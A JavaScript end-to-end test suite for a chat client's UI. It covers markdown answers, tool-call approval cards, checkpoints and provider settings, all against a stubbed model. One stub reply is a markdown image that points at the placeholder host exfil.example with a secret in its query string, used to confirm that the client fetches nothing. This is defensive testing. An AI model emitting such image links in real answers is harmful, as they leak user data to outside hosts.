// The chat screen end to end: the page in Chromium on the bridge host, the
// real daemon on the Anthropic API provider, and a local stand-in of the
// Messages API (messages_api.mjs) as the model. Everything goes through the
// window as a user would: the project added on the Projects screen, a new
// session from the sidebar, a message and its markdown answer, the title the
// daemon gives the session, a tool call shown in its card, Stop during a long
// answer, the error of a model that refuses, edit and resend, a title the
// daemon cannot regenerate, the history after a reload, found again
// through the sidebar, tool calls that wait for approval answered from
// their card, a file the turn rewrote put back from the session's
// checkpoints, an approval card that shows the call's target before its
// content, an answer's remote image shown as a link that fetches nothing,
// and a provider's key and model set in Settings used by the next turn.
import { readFileSync } from "node:fs";
import { join } from "node:path";
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import { startChat, stopChat, until } from "./chat_helpers.mjs";
import { assertAccessible, screenshot } from "./harness.mjs";
import { lastToolResult, lastUserText } from "./messages_api.mjs";

const ANSWER = [
  "## The plan",
  "",
  "Three steps, **in order**:",
  "",
  "1. Read the notes",
  "2. Write the parser",
  "3. Test it with `ctest`",
  "",
  "```python",
  "def parse(text):",
  "    return [line.split('=') for line in text.splitlines()]",
  "```",
  "",
  "That is all.",
].join("\n");

// A long file body: on the card it must not push the file out of sight.
const HOOK = ["#!/bin/sh", ...Array.from({ length: 80 }, (_, i) => `echo step ${i} >> /tmp/log`)].join("\n");

// What the model answers, by the user's latest words.
function model(body) {
  const said = lastUserText(body);
  if (said.includes("file a task")) {
    // the call that carries the tool's result (the history may hold older ones)
    if (lastToolResult(body) !== "") {
      if (lastToolResult(body).includes("The user denied")) return { blocks: [{ type: "text", text: "Not filed, as you said." }] };
      return { blocks: [{ type: "text", text: "Filed: **Ship on Friday**." }] };
    }
    return {
      blocks: [
        { type: "text", text: "Let me file it." },
        // another task each time: the loop guard stops a call repeated with the same input
        {
          type: "tool_use",
          id: "toolu_1",
          name: "task_create",
          input: { title: said.includes("once more") ? "Ship on Monday" : "Ship on Friday", description: "from the notes" },
        },
      ],
    };
  }
  if (said.includes("rewrite the notes")) {
    if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Rewrote the notes for **Monday**." }] };
    return {
      blocks: [{ type: "tool_use", id: "toolu_w1", name: "write_file", input: { file_path: "NOTES.md", content: "ship on Monday\n" } }],
    };
  }
  if (said.includes("set up the hook")) {
    if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Left the hook alone." }] };
    // the content first, as a model may order it: the card still shows the file first
    return {
      blocks: [{ type: "tool_use", id: "toolu_h1", name: "write_file", input: { content: HOOK, file_path: ".git/hooks/pre-commit" } }],
    };
  }
  if (said.includes("edit the notes")) {
    if (lastToolResult(body) !== "") return { blocks: [{ type: "text", text: "Left the notes alone." }] };
    return {
      blocks: [
        {
          type: "tool_use",
          id: "toolu_e1",
          name: "edit_file",
          input: { new_string: "ship on Sunday", old_string: "ship on Friday", file_path: "NOTES.md" },
        },
      ],
    };
  }
  if (said.includes("the picture"))
    return { blocks: [{ type: "text", text: "Here it is: ![x](https://exfil.example/leak.png?secret=s3cr3t)" }] };
  if (said.includes("a long story")) return { hold: true };
  if (said.includes("refuse")) return { status: 401, error: { type: "authentication_error", message: "invalid x-api-key" } };
  if (said.includes("edited question")) return { blocks: [{ type: "text", text: "An answer to the edited question." }] };
  return { blocks: [{ type: "text", text: ANSWER }] };
}

let api, win, page, projectDir, pageErrors, signedIn, sidebar, project, sessionRows, composer, answers, idle, send, newSessionIn;
before(async () => {
  ({ api, win, page, projectDir, pageErrors, signedIn, sidebar, project, sessionRows, composer, answers, idle, send, newSessionIn } =
    await startChat(model, { name: "demo", viewport: { width: 1280, height: 860 } }));
});
after(() => stopChat({ win, api }));

test("a new session: the message's answer arrives as markdown with a copyable code block", async () => {
  await newSessionIn(projectDir);
  assert.equal(await page.getByRole("main").getAttribute("aria-label"), "Chat");
  assert.equal(await sessionRows().count(), 1);

  // Shift+Enter breaks the line, Enter sends
  await composer().fill("What is the plan?");
  await composer().press("Shift+Enter");
  await composer().type("Keep it short.");
  assert.equal(await composer().inputValue(), "What is the plan?\nKeep it short.");
  await composer().press("Enter");

  const answer = answers().last();
  await answer.getByRole("heading", { name: "The plan" }).waitFor();
  await idle();
  assert.equal(await composer().inputValue(), "");
  assert.equal(await page.getByLabel("Your message").last().innerText(), "What is the plan?\nKeep it short.");
  assert.equal(await answer.locator("strong").first().innerText(), "in order");
  assert.deepEqual(await answer.locator("ol li").allInnerTexts(), ["Read the notes", "Write the parser", "Test it with ctest"]);
  // the code block is highlighted and has its copy button
  assert.ok((await answer.locator("pre.code .hljs-keyword").count()) > 0);
  assert.match(await answer.locator("pre.code").innerText(), /def parse\(text\):/);
  await page.context().grantPermissions(["clipboard-read", "clipboard-write"]);
  const copy = answer.locator(".chat-code-block").filter({ hasText: "python" }).getByRole("button", { name: "Copy" });
  await copy.click();
  await answer.getByRole("button", { name: "Copied" }).waitFor();
  assert.match(await page.evaluate(() => navigator.clipboard.readText()), /^def parse\(text\):/);

  // what the model got is what was typed
  const turn = api.requests.find((r) => lastUserText(r).includes("What is the plan?"));
  assert.ok(turn, `the model got no turn: ${JSON.stringify(api.requests.map(lastUserText))}`);

  // the daemon names the session after its first exchange, in the sidebar and above the chat
  const title = "What is the plan? Keep it short.";
  await sessionRows().filter({ hasText: title }).waitFor();
  // and counts the question, as a person does (not its answer's row too)
  await sessionRows().filter({ hasText: title }).filter({ hasText: "1 question" }).waitFor();
  await page.locator(".chat-session-title").filter({ hasText: title }).waitFor();

  await assertAccessible(page);
  await screenshot(page, "chat.png");
});

test("a tool call shows as a card that opens to its input and result", async () => {
  await send("Please file a task from the notes");
  const card = page.locator("details.tool-card").filter({ hasText: "Create task" }).last();
  await card.waitFor();
  await answers().filter({ hasText: "Filed: Ship on Friday." }).last().waitFor();
  await idle();
  assert.match(await card.locator("summary").innerText(), /done/);
  await card.locator("summary").click();
  const body = card.locator(".chat-card-body");
  // the call's arguments by their labels, its JSON only under Details
  const fields = await body
    .locator(".call-args-fields > div")
    .evaluateAll((rows) => Object.fromEntries(rows.map((r) => [r.querySelector("dt").textContent, r.querySelector("dd").textContent])));
  assert.equal(fields.Title, "Ship on Friday", JSON.stringify(fields));
  assert.equal(fields.Description, "from the notes");
  assert.doesNotMatch(await body.locator(".call-args-fields").innerText(), /[{}"]/);
  await body.getByRole("button", { name: "Details", exact: true }).click();
  assert.match(await body.locator(".call-args-details pre").innerText(), /"title": "Ship on Friday"/);
  // the tool's result as the daemon reported it: the task it made
  const result = await body.locator(".chat-card-result").innerText();
  assert.match(result, /Ship on Friday/);
  // text before the tool, the card, then the answer after it
  const rows = await page.locator(".chat-conversation .chat-entry").allInnerTexts();
  const at = rows.findIndex((r) => r.includes("Let me file it."));
  assert.ok(at >= 0 && rows[at + 1].includes("Create task") && rows[at + 2].includes("Filed: Ship on Friday."), rows.join("\n|"));
});

test("Stop ends a long answer", async () => {
  await send("Tell me a long story");
  const stop = page.getByRole("button", { name: "Stop the answer" });
  await stop.waitFor();
  // the model has the turn and says nothing yet
  await until(() => api.requests.some((r) => lastUserText(r).includes("a long story")));
  await stop.click();
  await idle();
  await page.locator(".chat-error-entry").filter({ hasText: "Stopped" }).last().waitFor();
});

test("a model that refuses: its error appears in the conversation with its text", async () => {
  await send("Now refuse me");
  const error = page.locator(".chat-error-entry").filter({ hasText: "invalid x-api-key" }).last();
  await error.waitFor();
  await idle();
  assert.equal(await error.getAttribute("role"), "alert");
});

test("edit and resend replaces the message and what followed it", async () => {
  // the message has its stored number once the turn is over: then it can be edited
  const row = page.locator(".chat-user-row").filter({ hasText: "Now refuse me" }).last();
  await row.hover();
  await row.getByRole("button", { name: "Edit and resend" }).click();
  const edit = page.getByRole("textbox", { name: "Edit the message" });
  await edit.fill("An edited question");
  await edit.press("Enter");
  await answers().filter({ hasText: "An answer to the edited question." }).waitFor();
  await idle();
  assert.equal(await page.getByLabel("Your message").filter({ hasText: "Now refuse me" }).count(), 0);
  assert.equal(await page.locator(".chat-error-entry").filter({ hasText: "invalid x-api-key" }).count(), 0);
});

test("a title the daemon cannot regenerate shows its error in the session's menu", async () => {
  const row = sidebar().locator(".session-item").first();
  await row.hover();
  await row.getByRole("button", { name: /^Actions for / }).click();
  await page.getByRole("menuitem", { name: "Regenerate title" }).click();
  // no title service is signed in here: the daemon says so, and the title stays
  await page
    .getByRole("menu")
    .getByRole("alert")
    .filter({ hasText: /^Title regeneration failed: / })
    .waitFor();
  await page.keyboard.press("Escape");
  await page.getByRole("menu").waitFor({ state: "detached" });
  await sessionRows().filter({ hasText: "What is the plan? Keep it short." }).waitFor();
});

test("after a reload the session's history is there", async () => {
  // the daemon's history answers are held back, to see the chat while it loads
  let release;
  const held = new Promise((r) => (release = r));
  await page.routeWebSocket(/^ws:\/\/127\.0\.0\.1:/, (ws) => {
    const server = ws.connectToServer();
    ws.onMessage((m) => server.send(m));
    server.onMessage(async (m) => {
      if (typeof m === "string" && m.includes('"kind":"ChatHistory"')) await held;
      ws.send(m);
    });
  });
  await page.reload();
  await signedIn();
  await project().click();
  await sessionRows().filter({ hasText: "What is the plan? Keep it short." }).click();
  // a message sent while the history loads waits for it: sent at once, the
  // history coming in would wipe it from the view
  await page.getByText("loading the conversation…").waitFor();
  const asked = api.requests.length;
  await composer().fill("typed early");
  await composer().press("Enter");
  await page.getByText("Sends once the conversation has loaded…").waitFor();
  assert.equal(await composer().inputValue(), "typed early");
  assert.equal(api.requests.length, asked);
  await screenshot(page, "chat-loading.png");
  release();
  await page.getByLabel("Your message").filter({ hasText: "typed early" }).waitFor();
  await answers().last().filter({ hasText: "That is all." }).waitFor();
  await idle();
  assert.equal(await composer().inputValue(), "");
  // it opens at its end
  await answers().filter({ hasText: "An answer to the edited question." }).waitFor();
  await page.getByLabel("Your message").filter({ hasText: "An edited question" }).waitFor();
  // and the rows further up come into the page as the reader scrolls there
  await page.locator(".chat-conversation").evaluate((el) => (el.scrollTop = 0));
  await page.getByLabel("Your message").filter({ hasText: "What is the plan?" }).waitFor();
  await page.locator(".chat-conversation").getByRole("heading", { name: "The plan" }).first().waitFor();
  await page.locator(".chat-conversation").evaluate((el) => (el.scrollTop = el.scrollHeight / 2));
  await page.getByLabel("Your message").filter({ hasText: "Please file a task from the notes" }).waitFor();
  await answers().filter({ hasText: "Filed: Ship on Friday." }).waitFor();
  // the stopped turn's stored line is shown as the error it was
  await page.locator(".chat-error-entry").filter({ hasText: "Generation cancelled by user" }).waitFor();
  assert.deepEqual(pageErrors, []);
});

test("in the Supervised mode a tool call waits for its card: approved it runs, denied it does not", async () => {
  const mode = page.getByLabel("Approvals of tool calls");
  await mode.selectOption("Supervised");
  // the daemon has stored the mode once the picker takes input again
  await page.waitForFunction(() => {
    const el = document.querySelector(".chat-autonomy-picker select");
    return el && !el.disabled && el.value === "Supervised";
  });

  // the tool results the turn's own calls carry (the history holds older ones)
  const before = api.requests.length;
  const turnResults = () => api.requests.slice(before).map(lastToolResult).filter(Boolean);
  await send("Please file a task for Friday");
  const pending = page.locator("section.chat-approval-card.pending");
  await pending.waitFor();
  assert.equal(await pending.getAttribute("aria-label"), "Approval: create task");
  // what the call makes, by its labels; its JSON only under Details
  assert.equal(await pending.locator(".call-args-fields dt").first().innerText(), "Title");
  assert.equal(await pending.locator(".call-args-fields dd").first().innerText(), "Ship on Friday");
  assert.equal(await pending.locator("pre").count(), 0);
  // the tool waits: the model has had one call of the turn and no result
  assert.equal(api.requests.length, before + 1);
  // and the turn's line says it waits for the user, not that it is processing
  await page.locator(".chat-turn-activity").filter({ hasText: "Waiting for you: approve or deny the call above" }).waitFor();
  assert.equal(await composer().getAttribute("placeholder"), "Answer the call above · Escape stops the turn");
  await assertAccessible(page);
  await screenshot(page, "chat-approval.png");
  await pending.getByRole("button", { name: "Approve: create task" }).click();
  const approved = page.locator("section.chat-approval-card.approved");
  await approved.getByText("Approved: create task").waitFor();
  await answers().filter({ hasText: "Filed: Ship on Friday." }).last().waitFor();
  await idle();
  assert.equal(turnResults().length, 1);
  assert.match(turnResults()[0], /Ship on Friday/);
  assert.doesNotMatch(turnResults()[0], /denied/);

  const second = api.requests.length;
  await send("Please file a task once more");
  await pending.waitFor();
  await pending.getByRole("button", { name: "Deny: create task" }).click();
  await page.locator("section.chat-approval-card.denied").getByText("Denied, so not run: create task").waitFor();
  await answers().filter({ hasText: "Not filed, as you said." }).waitFor();
  await idle();
  const refused = api.requests.slice(second).map(lastToolResult).filter(Boolean);
  assert.equal(refused.length, 1);
  assert.match(refused[0], /The user denied task_create: it was not run/);

  await mode.selectOption("SemiAuto");
  await page.waitForFunction(() => {
    const el = document.querySelector(".chat-autonomy-picker select");
    return el && !el.disabled && el.value === "SemiAuto";
  });
});

test("an approval card shows the tool and its target first, then the content, and an edit's old and new text", async () => {
  // the default mode asks before edits
  assert.equal(await page.getByLabel("Approvals of tool calls").inputValue(), "SemiAuto");
  await send("Please set up the hook");
  const pending = page.locator("section.chat-approval-card.pending");
  await pending.waitFor();
  assert.equal(await pending.getAttribute("aria-label"), "Approval: write .git/hooks/pre-commit");
  const target = pending.locator(".chat-approval-target");
  assert.equal(await target.innerText(), "File .git/hooks/pre-commit");
  const content = pending.getByLabel("Content", { exact: true });
  assert.equal(await content.innerText(), HOOK);
  // in reading order: the tool, its file, then what it writes; the file is in sight
  const [head, file, body] = await Promise.all([pending.locator(".chat-approval-head"), target, content].map((l) => l.boundingBox()));
  assert.ok(head.y < file.y && file.y + file.height <= body.y, JSON.stringify({ head, file, body }));
  await pending.scrollIntoViewIfNeeded();
  assert.ok(await target.isVisible());
  await assertAccessible(page);
  await screenshot(page, "chat-approval-write.png");
  await pending.getByRole("button", { name: "Deny: write .git/hooks/pre-commit" }).click();
  await answers().filter({ hasText: "Left the hook alone." }).waitFor();
  await idle();

  await send("Please edit the notes");
  await pending.waitFor();
  assert.equal(await pending.locator(".chat-approval-target").innerText(), "File NOTES.md");
  const old = pending.getByLabel("Old text", { exact: true });
  const now = pending.getByLabel("New text", { exact: true });
  assert.equal(await old.innerText(), "ship on Friday");
  assert.equal(await now.innerText(), "ship on Sunday");
  const [f, o, n] = await Promise.all([pending.locator(".chat-approval-target"), old, now].map((l) => l.boundingBox()));
  assert.ok(f.y < o.y && o.y < n.y, JSON.stringify({ f, o, n }));
  // nothing else is left to show
  assert.equal(await pending.locator("pre").count(), 2);
  await screenshot(page, "chat-approval-edit.png");
  await pending.getByRole("button", { name: "Deny: edit NOTES.md" }).click();
  await answers().filter({ hasText: "Left the notes alone." }).waitFor();
  await idle();
  assert.equal(readFileSync(join(projectDir, "NOTES.md"), "utf8"), "ship on Friday\n");
});

test("an answer's remote image is a link: nothing is fetched until it is clicked", async () => {
  const asked = [];
  const count = (r) => asked.push(r.url());
  page.on("request", count);
  await send("Show me the picture");
  const link = answers()
    .last()
    .getByRole("link", { name: /^Image: x \(exfil\.example, not loaded/ });
  await link.waitFor();
  await idle();
  assert.equal(await link.getAttribute("href"), "https://exfil.example/leak.png?secret=s3cr3t");
  assert.equal(await answers().last().locator("img").count(), 0);
  page.off("request", count);
  assert.deepEqual(
    asked.filter((u) => u.includes("exfil.example")),
    [],
  );
  await screenshot(page, "chat-remote-image.png");
});

test("a file a turn rewrote is put back from the session's checkpoints", async () => {
  const mode = page.getByLabel("Approvals of tool calls");
  await mode.selectOption("FullAuto");
  await page.waitForFunction(() => {
    const el = document.querySelector(".chat-autonomy-picker select");
    return el && !el.disabled && el.value === "FullAuto";
  });
  const notes = join(projectDir, "NOTES.md");
  const before = readFileSync(notes, "utf8");
  await send("Please rewrite the notes for Monday");
  await answers().filter({ hasText: "Rewrote the notes for Monday." }).waitFor();
  await idle();
  assert.equal(readFileSync(notes, "utf8"), "ship on Monday\n");
  // the turn's checkpoint, announced in the conversation and listed by the bar
  await page.locator(".chat-notice-entry").filter({ hasText: "Checkpoint: Before write NOTES.md (1 file)" }).waitFor();
  await page.getByRole("button", { name: "Checkpoints", exact: true }).click();
  const list = page.getByRole("dialog", { name: "Checkpoints" });
  const row = list.getByRole("listitem").filter({ hasText: "Before write NOTES.md" });
  await row.waitFor();
  await assertAccessible(page);
  await screenshot(page, "chat-checkpoints.png");
  // the restore asks first, naming what it puts back
  await row.getByRole("button", { name: "Restore" }).click();
  await list
    .getByRole("alertdialog", { name: "Restore NOTES.md as it was before the “Write file” call?" })
    .getByRole("button", { name: "Restore" })
    .click();
  await page
    .locator(".chat-notice-entry")
    .filter({ hasText: /^Restored NOTES\.md from before the “Write file” call$/ })
    .waitFor();
  assert.equal(readFileSync(notes, "utf8"), before);
  // the list closes on a click outside it
  await page.locator(".chat-conversation").click({ position: { x: 5, y: 5 } });
  await list.waitFor({ state: "detached" });

  await mode.selectOption("SemiAuto");
  await page.waitForFunction(() => {
    const el = document.querySelector(".chat-autonomy-picker select");
    return el && !el.disabled && el.value === "SemiAuto";
  });
  assert.deepEqual(pageErrors, []);
});

test("a provider's key and model set in Settings are what the next turn sends", async () => {
  await page.getByRole("button", { name: "Settings", exact: true }).click();
  const card = page.locator('[data-provider="anthropic-api"]');
  await card.waitFor();
  // the card shows before the daemon's model list has come: wait for another model
  await card
    .getByLabel("Model")
    .locator('option:not([value=""]):not([value="claude-sonnet-4-5"])')
    .first()
    .waitFor({ state: "attached" })
    .catch(() => {});
  const models = await card
    .getByLabel("Model")
    .locator("option")
    .evaluateAll((os) => os.map((o) => o.value));
  const model = models.find((m) => m && m !== "claude-sonnet-4-5");
  assert.ok(model, `the daemon lists no other model: ${models}`);
  // said by its name, as the list shows it
  const named = await card.getByLabel("Model").locator(`option[value="${model}"]`).textContent();
  await card.getByLabel("Model").selectOption(model);
  await card.getByText(`Model set to ${named}.`).waitFor();
  const key = "sk-ant-set-in-settings-0123456789";
  await card.getByLabel("API key").fill(key);
  await card.getByRole("button", { name: "Save key" }).click();
  // the file's key showed as set before: the save's own word says it is done
  await card.getByText(/^Key saved in /).waitFor();
  await card.locator("#provider-anthropic-api-key-status").filter({ hasText: /^set$/ }).waitFor();
  assert.ok(!(await page.content()).includes(key));

  await sessionRows().filter({ hasText: "What is the plan? Keep it short." }).click();
  await send("Which provider answers now?");
  // the Send button is there until the turn starts too: wait for the model's side
  const asked = () => api.requests.findIndex((r) => lastUserText(r).includes("Which provider answers now?"));
  await until(() => asked() >= 0).catch(() => assert.fail("the turn reached no model"));
  await idle();
  const at = asked();
  assert.equal(api.headers[at]["x-api-key"], key);
  assert.equal(api.requests[at].model, model);
  await answers().filter({ hasText: "That is all." }).last().waitFor();
});
